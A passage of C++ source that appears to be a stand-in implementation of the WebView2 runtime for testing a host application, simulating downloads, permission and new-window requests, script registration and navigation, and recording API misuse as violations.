        self->finish(COREWEBVIEW2_DOWNLOAD_STATE_INTERRUPTED,
                     COREWEBVIEW2_DOWNLOAD_INTERRUPT_REASON_FILE_HASH_MISMATCH);
        return later(RESUMES_AFTER_MS, [self]() {
          if (self->state_ != COREWEBVIEW2_DOWNLOAD_STATE_INTERRUPTED) return;
          self->finish(COREWEBVIEW2_DOWNLOAD_STATE_IN_PROGRESS,
                       COREWEBVIEW2_DOWNLOAD_INTERRUPT_REASON_NONE);
          self->transfer();
        });
      }
      if (self->request_.fails)
        return self->finish(COREWEBVIEW2_DOWNLOAD_STATE_INTERRUPTED,
                            COREWEBVIEW2_DOWNLOAD_INTERRUPT_REASON_NETWORK_FAILED);
      const std::wstring& path = self->path_;
      const auto slash = path.find_last_of(L"\\/");
      if (slash != std::wstring::npos)
        SHCreateDirectoryExW(nullptr, path.substr(0, slash).c_str(), nullptr);
      HANDLE file = CreateFileW(path.c_str(), GENERIC_WRITE, 0, nullptr, CREATE_ALWAYS,
                                FILE_ATTRIBUTE_NORMAL, nullptr);
      if (file == INVALID_HANDLE_VALUE)
        return self->finish(COREWEBVIEW2_DOWNLOAD_STATE_INTERRUPTED,
                            COREWEBVIEW2_DOWNLOAD_INTERRUPT_REASON_FILE_FAILED);
      DWORD written = 0;
      WriteFile(file, self->request_.content.data(),
                static_cast<DWORD>(self->request_.content.size()), &written, nullptr);
      CloseHandle(file);
      self->finish(COREWEBVIEW2_DOWNLOAD_STATE_COMPLETED,
                   COREWEBVIEW2_DOWNLOAD_INTERRUPT_REASON_NONE);
    });
  }

 private:
  HRESULT give(const std::wstring& value, LPWSTR* out) {
    STAND_IN_CHECK_THREAD();
    *out = co_string(value);
    return S_OK;
  }
  // The state changes (to an end, or back to IN_PROGRESS): recorded, then StateChanged.
  void finish(COREWEBVIEW2_DOWNLOAD_STATE state, COREWEBVIEW2_DOWNLOAD_INTERRUPT_REASON reason) {
    state_ = state;
    if (state == COREWEBVIEW2_DOWNLOAD_STATE_COMPLETED) ++completed_downloads;
    reason_ = reason;
    record("download_state", {{"view", std::to_string(view_)},
                              {"uri", json_text(to_utf8(request_.uri))},
                              {"path", json_text(to_utf8(path_))},
                              {"state", std::to_string(static_cast<int>(state))},
                              {"interrupt_reason", std::to_string(static_cast<int>(reason))}});
    ComPtr<ICoreWebView2DownloadOperation> self(this);
    auto handlers = state_handlers_.current();
    later(1, [self, handlers]() {
      for (auto& handler : handlers) handler->Invoke(self.Get(), nullptr);
    });
  }
  int view_;
  DownloadRequest request_;
  std::wstring path_;
  COREWEBVIEW2_DOWNLOAD_STATE state_ = COREWEBVIEW2_DOWNLOAD_STATE_IN_PROGRESS;
  COREWEBVIEW2_DOWNLOAD_INTERRUPT_REASON reason_ = COREWEBVIEW2_DOWNLOAD_INTERRUPT_REASON_NONE;
  bool resumed_ = false;
  Handlers<ICoreWebView2StateChangedEventHandler> state_handlers_;
};

// ICoreWebView2DownloadStartingEventArgs. The runtime documents:
// - ResultFilePath: "If setting the path, the host should ensure that it is an absolute path,
//   including the file name, and that the path does not point to an existing file. If the path
//   points to an existing file, the existing file will be overwritten. If the directory does not
//   exist, it is created." A relative path is refused here (E_INVALIDARG; the runtime's answer is
//   not documented); an existing file at the decided path is recorded ("overwrites").
// - Cancel: "If canceled, the download save dialog is not displayed regardless of the Handled
//   property"; Handled TRUE hides "the default download dialog for this download. The download
//   will progress as normal if it is not canceled"; by default the dialog is shown.
// - The event is decided when the handlers return, or later through the deferral.
class DownloadStartingArgs final : public Com<UnimplementedICoreWebView2DownloadStartingEventArgs,
                                              ICoreWebView2DownloadStartingEventArgs> {
 public:
  explicit DownloadStartingArgs(ComPtr<DownloadOperation> operation)
      : operation_(std::move(operation)), path_(operation_->path()) {}
  HRESULT STDMETHODCALLTYPE
  get_DownloadOperation(ICoreWebView2DownloadOperation** operation) override {
    STAND_IN_CHECK_THREAD();
    return operation_.CopyTo(operation);
  }
  HRESULT STDMETHODCALLTYPE get_Cancel(BOOL* cancel) override {
    STAND_IN_CHECK_THREAD();
    *cancel = cancel_;
    return S_OK;
  }
  HRESULT STDMETHODCALLTYPE put_Cancel(BOOL cancel) override {
    STAND_IN_CHECK_THREAD();
    if (HRESULT refused = still_open("put_Cancel"); FAILED(refused)) return refused;
    cancel_ = cancel;
    return S_OK;
  }
  HRESULT STDMETHODCALLTYPE get_ResultFilePath(LPWSTR* path) override {
    STAND_IN_CHECK_THREAD();
    *path = co_string(path_);
    return S_OK;
  }
  HRESULT STDMETHODCALLTYPE put_ResultFilePath(LPCWSTR path) override {
    STAND_IN_CHECK_THREAD();
    if (HRESULT refused = still_open("put_ResultFilePath"); FAILED(refused)) return refused;
    const std::wstring given = path ? path : L"";
    if (given.empty() || PathIsRelativeW(given.c_str())) {
      record("violation", {{"rule", json_text("ResultFilePath not an absolute path")},
                           {"call", json_text("put_ResultFilePath")},
                           {"result", json_text("0x80070057")}});
      return E_INVALIDARG;
    }
    path_ = given;
    return S_OK;
  }
  HRESULT STDMETHODCALLTYPE get_Handled(BOOL* handled) override {
    STAND_IN_CHECK_THREAD();
    *handled = handled_;
    return S_OK;
  }
  HRESULT STDMETHODCALLTYPE put_Handled(BOOL handled) override {
    STAND_IN_CHECK_THREAD();
    if (HRESULT refused = still_open("put_Handled"); FAILED(refused)) return refused;
    handled_ = handled;
    return S_OK;
  }
  HRESULT STDMETHODCALLTYPE GetDeferral(ICoreWebView2Deferral** deferral) override {
    STAND_IN_CHECK_THREAD();
    if (!deferral) return E_POINTER;
    ComPtr<DownloadStartingArgs> self(this);
    *deferral = make<Deferral>([self]() { self->decide(); }).Detach();
    deferred_ = true;
    return S_OK;
  }
  void handlers_returned() {
    if (!deferred_) decide();
  }

 private:
  HRESULT still_open(const char* call) {
    if (!decided_) return S_OK;
    record("violation", {{"rule", json_text("download answered after it was decided")},
                         {"call", json_text(call)},
                         {"result", json_text("0x8007139f")}});
    return HRESULT_FROM_WIN32(ERROR_INVALID_STATE);
  }
  void decide() {
    if (decided_) return;
    decided_ = true;
    const bool exists = GetFileAttributesW(path_.c_str()) != INVALID_FILE_ATTRIBUTES;
    record("download_decided", {{"path", json_text(to_utf8(path_))},
                                {"cancel", cancel_ ? "true" : "false"},
                                {"handled", handled_ ? "true" : "false"},
                                {"runtime_download_ui", !cancel_ && !handled_ ? "true" : "false"},
                                {"overwrites", !cancel_ && exists ? "true" : "false"}});
    if (cancel_) return;
    operation_->set_path(path_);
    operation_->transfer();
  }
  ComPtr<DownloadOperation> operation_;
  std::wstring path_;
  BOOL cancel_ = FALSE;
  BOOL handled_ = FALSE;
  bool deferred_ = false;
  bool decided_ = false;
};

// The runtime's own choice of a download's path: the user's Downloads folder and a name of its
// choosing (how the runtime derives it from the response is not documented; the stand-in takes
// the address's last path segment).
std::wstring default_download_path(const std::wstring& uri) {
  PWSTR folder = nullptr;
  std::wstring path = L"C:\\users\\Public\\Downloads";
  if (SUCCEEDED(SHGetKnownFolderPath(FOLDERID_Downloads, 0, nullptr, &folder)) && folder)
    path = folder;
  CoTaskMemFree(folder);
  std::wstring name = uri.substr(uri.find_last_of(L'/') + 1);
  if (name.empty()) name = L"download";
  return path + L"\\" + name;
}

// ICoreWebView2PermissionRequestedEventArgs3 of one request. The runtime documents:
// - Uri: "The origin of the web content that requests the permission."
// - State: "The default value is COREWEBVIEW2_PERMISSION_STATE_DEFAULT", which "Specifies that
//   the default browser behavior is used, which normally prompt users for decision"; for
//   NOTIFICATIONS "no browser permission prompt will be shown for notification requests".
// - GetDeferral: "Use the deferral object to make the permission decision at a later time."
// - SavesInProfile: "The permission state set from the PermissionRequested event is saved in
//   the profile by default".
// The request is decided when the handlers return, or when the deferral completes; a State set
// after that is recorded as a violation.
class PermissionArgs final : public Com<UnimplementedICoreWebView2PermissionRequestedEventArgs3,
                                        ICoreWebView2PermissionRequestedEventArgs3> {
 public:
  PermissionArgs(int view, std::wstring uri, COREWEBVIEW2_PERMISSION_KIND kind, bool user_initiated)
      : view_(view), uri_(std::move(uri)), kind_(kind), user_initiated_(user_initiated) {}
  HRESULT STDMETHODCALLTYPE get_Uri(LPWSTR* uri) override {
    STAND_IN_CHECK_THREAD();
    *uri = co_string(uri_);
    return S_OK;
  }
  HRESULT STDMETHODCALLTYPE get_PermissionKind(COREWEBVIEW2_PERMISSION_KIND* kind) override {
    STAND_IN_CHECK_THREAD();
    *kind = kind_;
    return S_OK;
  }
  HRESULT STDMETHODCALLTYPE get_IsUserInitiated(BOOL* user_initiated) override {
    STAND_IN_CHECK_THREAD();
    *user_initiated = user_initiated_;
    return S_OK;
  }
  HRESULT STDMETHODCALLTYPE get_State(COREWEBVIEW2_PERMISSION_STATE* state) override {
    STAND_IN_CHECK_THREAD();
    *state = state_;
    return S_OK;
  }
  HRESULT STDMETHODCALLTYPE put_State(COREWEBVIEW2_PERMISSION_STATE state) override {
    STAND_IN_CHECK_THREAD();
    if (HRESULT refused = still_open("put_State"); FAILED(refused)) return refused;
    state_ = state;
    return S_OK;
  }
  HRESULT STDMETHODCALLTYPE get_Handled(BOOL* handled) override {
    STAND_IN_CHECK_THREAD();
    *handled = handled_;
    return S_OK;
  }
  HRESULT STDMETHODCALLTYPE put_Handled(BOOL handled) override {
    STAND_IN_CHECK_THREAD();
    if (HRESULT refused = still_open("put_Handled"); FAILED(refused)) return refused;
    handled_ = handled;
    return S_OK;
  }
  HRESULT STDMETHODCALLTYPE get_SavesInProfile(BOOL* saves) override {
    STAND_IN_CHECK_THREAD();
    *saves = saves_in_profile_;
    return S_OK;
  }
  HRESULT STDMETHODCALLTYPE put_SavesInProfile(BOOL saves) override {
    STAND_IN_CHECK_THREAD();
    if (HRESULT refused = still_open("put_SavesInProfile"); FAILED(refused)) return refused;
    saves_in_profile_ = saves;
    return S_OK;
  }
  HRESULT STDMETHODCALLTYPE GetDeferral(ICoreWebView2Deferral** deferral) override {
    STAND_IN_CHECK_THREAD();
    if (!deferral) return E_POINTER;
    ComPtr<PermissionArgs> self(this);
    *deferral = make<Deferral>([self]() { self->decide(); }).Detach();
    deferred_ = true;
    return S_OK;
  }
  void handlers_returned() {
    if (!deferred_) decide();
  }

 private:
  HRESULT still_open(const char* call) {
    if (!decided_) return S_OK;
    record("violation", {{"rule", json_text("permission request answered after it was decided")},
                         {"call", json_text(call)},
                         {"result", json_text("0x8007139f")}});
    return HRESULT_FROM_WIN32(ERROR_INVALID_STATE);
  }
  void decide() {
    if (decided_) return;
    decided_ = true;
    const char* state = state_ == COREWEBVIEW2_PERMISSION_STATE_ALLOW  ? "allow"
                        : state_ == COREWEBVIEW2_PERMISSION_STATE_DENY ? "deny"
                                                                       : "default";
    // What the runtime then does by itself: its own question, except for notifications, for
    // which it shows none (the page is left without an answer from a person).
    const bool runtime_question = state_ == COREWEBVIEW2_PERMISSION_STATE_DEFAULT &&
                                  kind_ != COREWEBVIEW2_PERMISSION_KIND_NOTIFICATIONS;
    record("permission_decided", {{"view", std::to_string(view_)},
                                  {"uri", json_text(to_utf8(uri_))},
                                  {"kind", std::to_string(static_cast<int>(kind_))},
                                  {"state", json_text(state)},
                                  {"saves_in_profile", saves_in_profile_ ? "true" : "false"},
                                  {"runtime_question", runtime_question ? "true" : "false"}});
  }
  int view_;
  std::wstring uri_;
  COREWEBVIEW2_PERMISSION_KIND kind_;
  BOOL user_initiated_;
  COREWEBVIEW2_PERMISSION_STATE state_ = COREWEBVIEW2_PERMISSION_STATE_DEFAULT;
  BOOL handled_ = FALSE;
  BOOL saves_in_profile_ = TRUE;
  bool deferred_ = false;
  bool decided_ = false;
};

// Where a web view belongs: the environment it was created from (numbered in creation order)
// and the profile of its controller options.
struct Belonging {
  int environment = 0;
  bool in_private = false;
  std::wstring profile_name;
  bool operator==(const Belonging&) const = default;
};

// S_OK when `candidate` may become the new window of a request raised by a web view that
// belongs to `opener`; otherwise the violation is recorded and the error returned.
HRESULT check_new_window(const Belonging& opener, ICoreWebView2* candidate);
// The request of the web view numbered `opener` is decided (the handlers returned without a
// deferral, or the deferral completed).
void new_window_decided(int opener, const NewWindowRequest& request,
                        ComPtr<ICoreWebView2> new_window, bool handled);

// ICoreWebView2NewWindowRequestedEventArgs3. The runtime documents:
// - NewWindow: "the WebView provided in the NewWindow property must be on the same Environment as
//   the opener WebView and cannot be navigated"; scripts added with
//   AddScriptToExecuteOnDocumentCreated "have to be called and completed before setting
//   NewWindow" (check_new_window).
// - The request is decided when the handler returns, or, with a deferral, when the deferral
//   completes; NewWindow and Handled set after that have no effect (recorded as a violation).
// - Handled without NewWindow: "the opened WindowProxy is for a dummy window object, ... this
//   window does not load and is immediately closed"; neither Handled nor NewWindow: "the WebView
//   opens a popup window" of its own that the app has no way to control.
class NewWindowArgs final : public Com<UnimplementedICoreWebView2NewWindowRequestedEventArgs3,
                                       ICoreWebView2NewWindowRequestedEventArgs3> {
 public:
  NewWindowArgs(int opener, Belonging belonging, NewWindowRequest request)
      : opener_(opener), belonging_(std::move(belonging)), request_(std::move(request)) {}
  HRESULT STDMETHODCALLTYPE get_Uri(LPWSTR* uri) override {
    STAND_IN_CHECK_THREAD();
    *uri = co_string(request_.uri);
    return S_OK;
  }
  HRESULT STDMETHODCALLTYPE put_NewWindow(ICoreWebView2* new_window) override {
    STAND_IN_CHECK_THREAD();
    if (HRESULT refused = still_open("put_NewWindow"); FAILED(refused)) return refused;
    if (new_window)
      if (HRESULT refused = check_new_window(belonging_, new_window); FAILED(refused))
        return refused;
    new_window_ = new_window;
    return S_OK;
  }
  HRESULT STDMETHODCALLTYPE get_NewWindow(ICoreWebView2** new_window) override {
    STAND_IN_CHECK_THREAD();
    *new_window = nullptr;
    return new_window_ ? new_window_.CopyTo(new_window) : S_OK;
  }
  HRESULT STDMETHODCALLTYPE put_Handled(BOOL handled) override {
    STAND_IN_CHECK_THREAD();
    if (HRESULT refused = still_open("put_Handled"); FAILED(refused)) return refused;
    handled_ = handled;
    return S_OK;
  }
  HRESULT STDMETHODCALLTYPE get_Handled(BOOL* handled) override {
    STAND_IN_CHECK_THREAD();
    *handled = handled_;
    return S_OK;
  }
  HRESULT STDMETHODCALLTYPE get_IsUserInitiated(BOOL* user) override {
    STAND_IN_CHECK_THREAD();
    *user = request_.user_initiated ? TRUE : FALSE;
    return S_OK;
  }
  HRESULT STDMETHODCALLTYPE GetDeferral(ICoreWebView2Deferral** deferral) override {
    STAND_IN_CHECK_THREAD();
    if (!deferral) return E_POINTER;
    ComPtr<NewWindowArgs> self(this);
    *deferral = make<Deferral>([self]() { self->decide(); }).Detach();
    deferred_ = true;
    return S_OK;
  }
  HRESULT STDMETHODCALLTYPE get_WindowFeatures(ICoreWebView2WindowFeatures** features) override {
    STAND_IN_CHECK_THREAD();
    *features = make<WindowFeatures>(request_).Detach();
    return S_OK;
  }
  HRESULT STDMETHODCALLTYPE get_Name(LPWSTR* name) override {
    STAND_IN_CHECK_THREAD();
    *name = co_string(request_.name);
    return S_OK;
  }
  HRESULT STDMETHODCALLTYPE get_OriginalSourceFrameInfo(ICoreWebView2FrameInfo** frame) override {
    STAND_IN_CHECK_THREAD();
    *frame = make<FrameInfo>(request_.frame_name, request_.frame_source).Detach();
    return S_OK;
  }
  // After every handler ran: without a deferral the request is decided now.
  void handlers_returned() {
    if (!deferred_) decide();
  }

 protected:
  bool answers(REFIID iid) const override {
    return iid == __uuidof(IUnknown) || iid == __uuidof(ICoreWebView2NewWindowRequestedEventArgs) ||
           iid == __uuidof(ICoreWebView2NewWindowRequestedEventArgs2) ||
           iid == __uuidof(ICoreWebView2NewWindowRequestedEventArgs3);
  }

 private:
  HRESULT still_open(const char* call) {
    if (!decided_) return S_OK;
    record("violation", {{"rule", json_text("new-window request answered after it was decided")},
                         {"call", json_text(call)},
                         {"result", json_text("0x8007139f")}});
    return HRESULT_FROM_WIN32(ERROR_INVALID_STATE);
  }
  void decide() {
    if (decided_) return;
    decided_ = true;
    new_window_decided(opener_, request_, new_window_, handled_);
  }
  int opener_;
  Belonging belonging_;
  NewWindowRequest request_;
  ComPtr<ICoreWebView2> new_window_;
  BOOL handled_ = FALSE;
  bool deferred_ = false;
  bool decided_ = false;
};

class WebView;
std::vector<WebView*> web_views;  // in creation order; the first is the main window's
std::vector<HWND> parents;
void start_scenario();
void close_every_window_after_the_message_box();
void raise_asked_failures(WebView& web_view, const std::wstring& first_address);
// "browser-keys-on-own-page": the main web view's later navigation to `target`.
void raise_keys_on_own_page(const std::wstring& target);
std::optional<FailedNavigation> navigation_failure(int view, const std::wstring& target,
                                                   UINT64 navigation);
std::optional<DownloadRequest> download_of_navigation(const std::wstring& target);
// Environments whose browser process the stand-in let exit (scenario "browser-process-failed").
std::vector<int> exited_environments;
bool browser_exited(int environment) {
  return std::find(exited_environments.begin(), exited_environments.end(), environment) !=
         exited_environments.end();
}

// The scenario "before-source-kinds" plays a runtime older than 1.0.2365.46, which has no
// ICoreWebView2_22 (and no source kinds on the request's arguments).
bool runtime_has_source_kinds() { return !scenario_active("before-source-kinds"); }

// Where a request comes from: its source kind and whether a frame of another origin than the
// top-level document made it.
struct RequestSource {
  COREWEBVIEW2_WEB_RESOURCE_REQUEST_SOURCE_KINDS kind =
      COREWEBVIEW2_WEB_RESOURCE_REQUEST_SOURCE_KINDS_DOCUMENT;
  bool other_origin_frame = false;
};

class WebView final : public Com<UnimplementedICoreWebView2_22, ICoreWebView2_22> {
 public:
  WebView(int number, Belonging belonging)
      : number_(number), belonging_(std::move(belonging)), settings_(make<Settings>(number)) {}
  // A web view the shell released is gone from the list; the others keep their numbers.
  ~WebView() override {
    std::replace(web_views.begin(), web_views.end(), this, static_cast<WebView*>(nullptr));
  }
  int number() const { return number_; }
  const Belonging& belonging() const { return belonging_; }
  bool navigated() const { return navigated_; }
  bool closed() const { return closed_; }
  bool zoom_control() const { return settings_->zoom_control(); }
  bool browser_keys() const { return settings_->browser_keys(); }
  bool every_script_registered() const {
    for (const Script& script : scripts_)
      if (!script.registered) return false;
    return true;
  }

  // Controller Close: "After running Close, all methods fail and event handlers stop running.
  // Specifically, the WebView releases the associated references to any associated event
  // handlers when Close is run." The stand-in fails them with ERROR_INVALID_STATE.
  void close() {
    closed_ = true;
    resource_handlers_.clear();
    message_handlers_.clear();
    navigation_handlers_.clear();
    content_loading_handlers_.clear();
    frame_navigation_handlers_.clear();
    process_failed_handlers_.clear();
    navigation_completed_handlers_.clear();
    new_window_handlers_.clear();
    download_handlers_.clear();
  }

  HRESULT STDMETHODCALLTYPE get_Settings(ICoreWebView2Settings** settings) override {
    if (HRESULT refused = usable("get_Settings"); FAILED(refused)) return refused;
    return settings_.CopyTo(settings);
  }
  // AddScriptToExecuteOnDocumentCreated "is applied asynchronously and you must wait for [the
  // completion] before you can be sure that the script is ready to execute on future
  // navigations": a navigation started before a registration completed creates its document
  // without that script. Each navigation records how many scripts were registered by then.
  HRESULT STDMETHODCALLTYPE AddScriptToExecuteOnDocumentCreated(
      LPCWSTR script,
      ICoreWebView2AddScriptToExecuteOnDocumentCreatedCompletedHandler* done) override {
    if (HRESULT refused = usable("AddScriptToExecuteOnDocumentCreated"); FAILED(refused))
      return refused;
    const std::size_t index = scripts_.size();
    scripts_.push_back(Script{w(script), false});
    record("script", {{"view", std::to_string(number_)}, {"source", json_text(w(script))}});
    ComPtr<WebView> self(this);
    ComPtr<ICoreWebView2AddScriptToExecuteOnDocumentCreatedCompletedHandler> handler(done);
    // The completion carries the registration's result: a failure HRESULT and no id when the
    // script was not added (scenario "script-registration-failed", the main web view's first).
    const bool fails = number_ == 1 && index == 0 && scenario_active("script-registration-failed");
    later(1, [self, handler, index, fails]() {
      if (fails) {
        record("script_registration_failed", {{"view", std::to_string(self->number_)}});
        if (handler) handler->Invoke(E_FAIL, nullptr);
        close_every_window_after_the_message_box();
        return;
      }
      self->scripts_[index].registered = true;
      std::wstring id = std::to_wstring(index + 1);
      if (handler) handler->Invoke(S_OK, id.c_str());
    });
    return S_OK;
  }
  // The deprecated filter: the runtime documents that it does not behave as expected for
  // iframes; it raises requests of the main frame and of frames of its origin only, and no
  // worker's requests (those need the source kinds of ICoreWebView2_22).
  HRESULT STDMETHODCALLTYPE
  AddWebResourceRequestedFilter(LPCWSTR uri, COREWEBVIEW2_WEB_RESOURCE_CONTEXT context) override {
    if (HRESULT refused = usable("AddWebResourceRequestedFilter"); FAILED(refused)) return refused;
    check_filter_of_new_window("AddWebResourceRequestedFilter");
    record("resource_filter", {{"view", std::to_string(number_)},
                               {"uri", json_text(w(uri))},
                               {"context", std::to_string(static_cast<int>(context))},
                               {"source_kinds", "null"}});
    filters_.push_back({uri ? uri : L"", context, std::nullopt});
    return S_OK;
  }
  // ICoreWebView2_22: a filter for the given request source kinds, frames of any origin
  // included; "to receive all raised events filters have to be added before main page
  // navigation".
  HRESULT STDMETHODCALLTYPE AddWebResourceRequestedFilterWithRequestSourceKinds(
      LPCWSTR uri, COREWEBVIEW2_WEB_RESOURCE_CONTEXT context,
      COREWEBVIEW2_WEB_RESOURCE_REQUEST_SOURCE_KINDS kinds) override {
    if (HRESULT refused = usable("AddWebResourceRequestedFilterWithRequestSourceKinds");
        FAILED(refused))
      return refused;
    check_filter_of_new_window("AddWebResourceRequestedFilterWithRequestSourceKinds");
    record("resource_filter", {{"view", std::to_string(number_)},
                               {"uri", json_text(w(uri))},
                               {"context", std::to_string(static_cast<int>(context))},
                               {"source_kinds", std::to_string(static_cast<unsigned>(kinds))},
                               {"before_navigation", navigated_ ? "false" : "true"}});
    filters_.push_back({uri ? uri : L"", context, kinds});
    return S_OK;
  }
  // The shell never listens to frames' own objects (their messages are not the page's calls).
  HRESULT STDMETHODCALLTYPE add_FrameCreated(ICoreWebView2FrameCreatedEventHandler*,
                                             EventRegistrationToken* token) override {
    record("frame_created_handler", {{"view", std::to_string(number_)}});
    token->value = 1;
    return S_OK;
  }
  HRESULT STDMETHODCALLTYPE
  add_WebResourceRequested(ICoreWebView2WebResourceRequestedEventHandler* handler,
                           EventRegistrationToken* token) override {
    if (HRESULT refused = usable("add_WebResourceRequested"); FAILED(refused)) return refused;
    return resource_handlers_.add(handler, token);
  }
  HRESULT STDMETHODCALLTYPE
  add_WebMessageReceived(ICoreWebView2WebMessageReceivedEventHandler* handler,
                         EventRegistrationToken* token) override {
    if (HRESULT refused = usable("add_WebMessageReceived"); FAILED(refused)) return refused;
    return message_handlers_.add(handler, token);
  }
  HRESULT STDMETHODCALLTYPE
  add_NavigationStarting(ICoreWebView2NavigationStartingEventHandler* handler,
                         EventRegistrationToken* token) override {
    if (HRESULT refused = usable("add_NavigationStarting"); FAILED(refused)) return refused;
    return navigation_handlers_.add(handler, token);
  }
  // ContentLoading: raised when a new top-level document begins to load, before any of its
  // content (the scripts added with AddScriptToExecuteOnDocumentCreated included) runs.
  HRESULT STDMETHODCALLTYPE add_ContentLoading(ICoreWebView2ContentLoadingEventHandler* handler,
                                               EventRegistrationToken* token) override {
    if (HRESULT refused = usable("add_ContentLoading"); FAILED(refused)) return refused;
    return content_loading_handlers_.add(handler, token);
  }
  HRESULT STDMETHODCALLTYPE remove_ContentLoading(EventRegistrationToken token) override {
    STAND_IN_CHECK_THREAD();
    return content_loading_handlers_.remove(token);
  }
  HRESULT STDMETHODCALLTYPE
  add_FrameNavigationStarting(ICoreWebView2NavigationStartingEventHandler* handler,
                              EventRegistrationToken* token) override {
    if (HRESULT refused = usable("add_FrameNavigationStarting"); FAILED(refused)) return refused;
    return frame_navigation_handlers_.add(handler, token);
  }
  HRESULT STDMETHODCALLTYPE add_ProcessFailed(ICoreWebView2ProcessFailedEventHandler* handler,
                                              EventRegistrationToken* token) override {
    if (HRESULT refused = usable("add_ProcessFailed"); FAILED(refused)) return refused;
    return process_failed_handlers_.add(handler, token);
  }
  HRESULT STDMETHODCALLTYPE
  add_NavigationCompleted(ICoreWebView2NavigationCompletedEventHandler* handler,
                          EventRegistrationToken* token) override {
    if (HRESULT refused = usable("add_NavigationCompleted"); FAILED(refused)) return refused;
    return navigation_completed_handlers_.add(handler, token);
  }
  HRESULT STDMETHODCALLTYPE
  add_NewWindowRequested(ICoreWebView2NewWindowRequestedEventHandler* handler,
                         EventRegistrationToken* token) override {
    if (HRESULT refused = usable("add_NewWindowRequested"); FAILED(refused)) return refused;
    return new_window_handlers_.add(handler, token);
  }
  HRESULT STDMETHODCALLTYPE remove_WebResourceRequested(EventRegistrationToken token) override {
    STAND_IN_CHECK_THREAD();
    return resource_handlers_.remove(token);
  }
  HRESULT STDMETHODCALLTYPE remove_WebMessageReceived(EventRegistrationToken token) override {
    STAND_IN_CHECK_THREAD();
    return message_handlers_.remove(token);
  }
  HRESULT STDMETHODCALLTYPE remove_NavigationStarting(EventRegistrationToken token) override {
    STAND_IN_CHECK_THREAD();
    return navigation_handlers_.remove(token);
  }
  HRESULT STDMETHODCALLTYPE remove_FrameNavigationStarting(EventRegistrationToken token) override {
    STAND_IN_CHECK_THREAD();
    return frame_navigation_handlers_.remove(token);
  }
  HRESULT STDMETHODCALLTYPE remove_ProcessFailed(EventRegistrationToken token) override {
    STAND_IN_CHECK_THREAD();
    return process_failed_handlers_.remove(token);
  }
  HRESULT STDMETHODCALLTYPE remove_NavigationCompleted(EventRegistrationToken token) override {
    STAND_IN_CHECK_THREAD();
    return navigation_completed_handlers_.remove(token);
  }
  // ICoreWebView2_4: DownloadStarting "runs when a download has begun".
  HRESULT STDMETHODCALLTYPE add_DownloadStarting(ICoreWebView2DownloadStartingEventHandler* handler,
                                                 EventRegistrationToken* token) override {
    if (HRESULT refused = usable("add_DownloadStarting"); FAILED(refused)) return refused;
    return download_handlers_.add(handler, token);
  }
  HRESULT STDMETHODCALLTYPE remove_DownloadStarting(EventRegistrationToken token) override {
    STAND_IN_CHECK_THREAD();
    return download_handlers_.remove(token);
  }
  // PermissionRequested: "An event handler for the PermissionRequested event" raised when
  // content "requests permission to access some privileged resources".
  HRESULT STDMETHODCALLTYPE
  add_PermissionRequested(ICoreWebView2PermissionRequestedEventHandler* handler,
                          EventRegistrationToken* token) override {
    if (HRESULT refused = usable("add_PermissionRequested"); FAILED(refused)) return refused;
    return permission_handlers_.add(handler, token);
  }
  HRESULT STDMETHODCALLTYPE remove_PermissionRequested(EventRegistrationToken token) override {
    STAND_IN_CHECK_THREAD();
    return permission_handlers_.remove(token);
  }
  HRESULT STDMETHODCALLTYPE remove_NewWindowRequested(EventRegistrationToken token) override {
    STAND_IN_CHECK_THREAD();
    return new_window_handlers_.remove(token);
  }
  HRESULT STDMETHODCALLTYPE Navigate(LPCWSTR uri) override {
    if (HRESULT refused = usable("Navigate"); FAILED(refused)) return refused;
    const std::wstring target = uri ? uri : L"";
    std::size_t registered = 0;
    for (const Script& script : scripts_) registered += script.registered ? 1 : 0;
    record("navigate", {{"view", std::to_string(number_)},
                        {"uri", json_text(w(uri))},
                        {"scripts_asked", std::to_string(scripts_.size())},
                        {"scripts_registered", std::to_string(registered)}});
    load(target);
    if (number_ == 1 && !scenario_started_) {
      scenario_started_ = true;
      if (!scenario_active("idle")) later(200, start_scenario);
      raise_asked_failures(*this, target);
    } else if (number_ == 1) {
      raise_keys_on_own_page(target);
    }
    return S_OK;
  }
  // Reload: the shown address loaded again, as a navigation of its own (after a render process
  // failure, "a new render process is created" for it).
  HRESULT STDMETHODCALLTYPE Reload() override {
    if (HRESULT refused = usable("Reload"); FAILED(refused)) return refused;
    record("reload", {{"view", std::to_string(number_)}, {"uri", json_text(to_utf8(source_))}});
    load(source_);
    return S_OK;
  }
  // The runtime loads the address of a window opened with this web view as its NewWindow: the
  // same events as for a Navigate of the shell's.
  void load_opened_window(const std::wstring& uri) {
    awaiting_opened_load_ = false;
    record("opened_window_loads",
           {{"view", std::to_string(number_)}, {"uri", json_text(to_utf8(uri))}});
    load(uri);
  }
  HRESULT STDMETHODCALLTYPE get_Source(LPWSTR* uri) override {
    if (HRESULT refused = usable("get_Source"); FAILED(refused)) return refused;
    *uri = co_string(source_);
    return S_OK;
  }
  // The runtime runs the script in the top-level document it shows and hands its value, as
  // JSON, to the completion handler later; undefined and values JSON cannot carry arrive as
  // "null". The stand-in runs no JavaScript: it evaluates only a chain of property reads from
  // `window` against its model of the shown document's values (read_page_value), and answers
  // "null" for every other script (execute_script), as for a statement.
  HRESULT STDMETHODCALLTYPE
  ExecuteScript(LPCWSTR script, ICoreWebView2ExecuteScriptCompletedHandler* done) override {
    if (HRESULT refused = usable("ExecuteScript"); FAILED(refused)) return refused;
    std::wstring value = L"null";
    if (auto path = property_path(script ? script : L"")) {
      auto found = page_values_.find(*path);
      if (found != page_values_.end()) value = found->second;
      record("read_page_value", {{"view", std::to_string(number_)},
                                 {"path", json_text(to_utf8(*path))},
                                 {"value", json_text(to_utf8(value))}});
    } else {
      record("execute_script",
             {{"view", std::to_string(number_)}, {"source", json_text(w(script))}});
    }
    if (done) {
      ComPtr<ICoreWebView2ExecuteScriptCompletedHandler> handler(done);
      later(1, [handler, value]() { handler->Invoke(S_OK, value.c_str()); });
    }
    return S_OK;
  }
  HRESULT STDMETHODCALLTYPE OpenDevToolsWindow() override {
    if (HRESULT refused = usable("OpenDevToolsWindow"); FAILED(refused)) return refused;
    record("open_dev_tools", {{"view", std::to_string(number_)}});
    return S_OK;
  }
  // A navigation to `target`: as the runtime does, announced after the call that started it has
  // returned; it commits unless a handler cancels it, then completes, successfully or with the
  // failure a scenario asks for. A failed navigation shows the runtime's own error page (a
  // document whose ContentLoading says IsErrorPage) unless IsBuiltInErrorPageEnabled is off.
  void load(const std::wstring& target) {
    navigated_ = true;
    ComPtr<WebView> self(this);
    later(1, [self, target]() {
      if (self->closed_ || browser_exited(self->belonging_.environment)) return;
      self->navigate_top_level(target, false);
    });
  }
